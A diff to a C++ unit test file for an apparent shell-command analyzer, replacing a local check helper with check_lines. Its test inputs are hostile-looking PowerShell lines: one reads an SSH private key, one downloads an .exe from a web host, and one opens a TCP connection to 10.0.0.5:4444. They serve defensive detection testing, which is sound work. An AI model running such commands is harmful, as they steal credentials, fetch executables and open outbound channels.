@@ -22,18 +22,9 @@ Action web(const std::string& url, const std::string& native, bool upload = fals
     return *resources::url_action(url, native, upload);
 }
 
-struct Case {
-    std::string command;
-    Actions expected;
-};
-
-void check(const std::vector<Case>& cases) {
-    for (const Case& test : cases) EXPECT_EQ(read(test.command), test.expected) << test.command;
-}
-
 TEST(WinshellDotNet, FileAndFolderCalls) {
     const std::string file_read = "[IO.File]::ReadAllText";
-    check({
+    check_lines({
         {"[System.IO.File]::ReadAllText('C:\\a.txt')", {file_action("C:/a.txt", "read", file_read)}},
         {"$t = [io.file]::readalltext(\"$HOME\\.ssh\\id_rsa\")",
          {file_action("C:/Users/alice/.ssh/id_rsa", "read", "[IO.file]::readalltext")}},
@@ -60,7 +51,7 @@ TEST(WinshellDotNet, FileAndFolderCalls) {
 
 TEST(WinshellDotNet, WebClientTransfers) {
     const std::string url = "https://dl.example.net/x.exe";
-    check({
+    check_lines({
         {"(New-Object Net.WebClient).DownloadFileTaskAsync('" + url + "', 'C:\\t\\x.exe')",
          {web(url, "WebClient.DownloadFile"), file_action("C:/t/x.exe", "write", "WebClient.DownloadFile"),
           run("new-object")}},
@@ -83,7 +74,7 @@ TEST(WinshellDotNet, WebClientTransfers) {
 
 TEST(WinshellDotNet, SocketsCodeEnvironmentAndSecrets) {
     const Action code = unresolved("loads or compiles code at runtime (Add-Type, Assembly.Load)", true);
-    check({
+    check_lines({
         {"$c = New-Object Net.Sockets.TcpClient('10.0.0.5', 4444)",
          {Action("egress", "ssh:10.0.0.5", "egress", "TcpClient", std::nullopt, "10.0.0.5", {{"upload", true}}),
           run("new-object")}},
